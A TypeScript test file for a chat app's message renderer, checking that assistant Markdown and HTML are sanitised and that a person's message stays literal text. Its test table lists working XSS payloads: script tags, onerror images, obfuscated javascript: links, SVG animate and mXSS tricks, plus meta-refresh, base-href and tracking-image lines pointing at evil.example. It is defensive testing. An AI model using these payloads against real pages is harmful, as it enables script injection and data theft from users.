/*
 * Renders message texts through MessageBody and checks the DOM that comes out, not the
 * intermediate markup. With plain false the text is treated as Markdown with embedded HTML, and
 * dangers walks the rendered elements and returns a list that has to be empty. Further cases pin
 * down what must survive that treatment, such as links and tables. With plain true the same
 * component has to show the characters exactly as typed. The tests share only the document, which
 * is cleared after each one.
 */
import { cleanup, render } from '@testing-library/react';
import { createElement } from 'react';
import { afterEach, describe, expect, it } from 'vitest';
import { MessageBody } from '../../renderer/src/MessageBody';

afterEach(cleanup);

function renderBody(text: string, plain: boolean): HTMLElement {
  return render(createElement(MessageBody, { text, plain })).container;
}

/**
 * Upper case to match the normalised tagName. IMG is banned outright, because a message shows a
 * link in place of a Markdown image.
 */
const BANNED_TAGS = new Set([
  'SCRIPT',
  'IFRAME',
  'FRAME',
  'OBJECT',
  'EMBED',
  'STYLE',
  'LINK',
  'META',
  'BASE',
  'FORM',
  'IMG',
]);
/**
 * The last three belong to SVG animation, which can write a script address into another element's
 * href without that element carrying it in the markup.
 */
const URL_ATTRS = [
  'href',
  'src',
  'xlink:href',
  'action',
  'formaction',
  'data',
  'srcdoc',
  'background',
  'values',
  'to',
  'from',
];

/** Browsers ignore white space and control characters inside a scheme name. */
function stripControls(value: string): string {
  // Drops the space and every code below it, so a tab inside the word does not hide a scheme: jav,
  // tab, ascript:alert(1) becomes javascript:alert(1) before the pattern looks at it.
  return Array.from(value)
    .filter((ch) => ch.charCodeAt(0) > 0x20)
    .join('');
}

/** Everything that would run code, load something or restyle the page. */
function dangers(root: HTMLElement): string[] {
  const found: string[] = [];
  for (const el of Array.from(root.querySelectorAll('*'))) {
    // Elements inside SVG keep their lower-case tagName, so without the conversion a script nested
    // in an svg would not match the set.
    if (BANNED_TAGS.has(el.tagName.toUpperCase())) found.push(`<${el.tagName}>`);
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase();
      if (name.startsWith('on')) found.push(`${el.tagName} ${name}`);
      if (name === 'style') found.push(`${el.tagName} style`);
      if (URL_ATTRS.includes(name) && /^\s*(javascript|vbscript|data):/i.test(stripControls(attr.value))) {
        // Records the value as it stands in the DOM, not the stripped form, so a failure shows
        // what really got through.
        found.push(`${el.tagName} ${name}=${attr.value}`);
      }
    }
  }
  return found;
}

describe('assistant markup is sanitised', () => {
  it.each([
    ['script element', 'hi <script>window.x=1</script> there'],
    ['script in Markdown list', '- a\n- <script src="https://evil.example/x.js"></script>'],
    ['event handler on an element', '<div onclick="alert(1)" onmouseover="alert(2)">hover</div>'],
    ['image with onerror', '<img src=x onerror=alert(1)>'],
    ['javascript: link in HTML', '<a href="javascript:alert(1)">click</a>'],
    ['javascript: link with mixed case and spaces', '<a href=" JaVaScRiPt:alert(1)">click</a>'],
    ['javascript: link with an entity', '<a href="jav&#x09;ascript:alert(1)">click</a>'],
    ['javascript: link in Markdown', '[click](javascript:alert(1))'],
    ['vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
    ['data: link to a page', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
    ['SVG with onload', '<svg onload="alert(1)"><circle r="4"/></svg>'],
    ['script inside SVG', '<svg><script>alert(1)</script></svg>'],
    ['SVG link to javascript:', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
    [
      'SVG animate setting href',
      '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>x</text></a></svg>',
    ],
    [
      'foreignObject smuggling',
      '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>',
    ],
    ['iframe with src', '<iframe src="https://evil.example"></iframe>'],
    ['iframe with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['object and embed', '<object data="x.swf"></object><embed src="x.swf">'],
    [
      'math namespace confusion',
      '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
    ],
    ['noscript parsing trick', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
    ['base href', '<base href="https://evil.example/">'],
    ['form with javascript: action', '<form action="javascript:alert(1)"><button>go</button></form>'],
    [
      'style element and attribute',
      '<style>body{display:none}</style><p style="position:fixed;inset:0">cover</p>',
    ],
    ['remote Markdown image', '![tracker](https://evil.example/p.png?secret=1)'],
  ])('%s', (_name, text) => {
    // The container includes MessageBody's own wrappers, so an inline style on one of them would
    // fail every row. The remote image row passes because its address ends up in an https link,
    // which the scheme pattern does not match.
    const root = renderBody(text, false);
    expect(dangers(root)).toEqual([]);
  });

  it('keeps an anchor with its target and makes it open without an opener', () => {
    const root = renderBody('见 <a href="https://example.com/doc" target="_blank">文档</a>', false);
    const a = root.querySelector('a')!;
    expect(a.getAttribute('href')).toBe('https://example.com/doc');
    expect(a.getAttribute('target')).toBe('_blank');
    // The input has no rel, so the renderer has to add it. With noopener the opened page gets no
    // handle on this window, and noreferrer also withholds the address it was opened from.
    expect(a.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it('turns a Markdown image into a link to it', () => {
    const root = renderBody('![图](https://example.com/a.png)', false);
    expect(root.querySelector('img')).toBeNull();
    expect(root.querySelector('a')?.getAttribute('href')).toBe('https://example.com/a.png');
    expect(root.querySelector('a')?.textContent).toBe('图');
  });

  it('renders the Markdown elements the page styles', () => {
    const root = renderBody(
      '# 一\n## 二\n### 三\n\n段落 `code`\n\n- 项\n\n| a | b |\n|---|---|\n| 1 | 2 |',
      false,
    );
    for (const sel of ['h1', 'h2', 'h3', 'p', 'ul li', 'table td', 'p code']) {
      // The selector is passed as the message, so a failure in the loop names the element that is
      // missing.
      expect(root.querySelector(sel), sel).not.toBeNull();
    }
  });
});

describe("a person's message is shown as typed", () => {
  it('keeps Markdown, HTML and fences as characters', () => {
    const text = '# 标题\n**粗** <b>b</b> <script>alert(1)</script>\n```chart\n{"a":1}\n```\n  两个空格  ';
    const root = renderBody(text, true);
    const body = root.firstElementChild as HTMLElement;
    // Exact equality also covers the line breaks and the two trailing spaces. Had Markdown been
    // converted, the asterisks and the fence marks would be gone from the text.
    expect(body.textContent).toBe(text);
    // Counts elements, not text nodes. It catches what textContent cannot show, such as an empty
    // br put in place of nothing visible.
    expect(body.children).toHaveLength(0);
  });
});
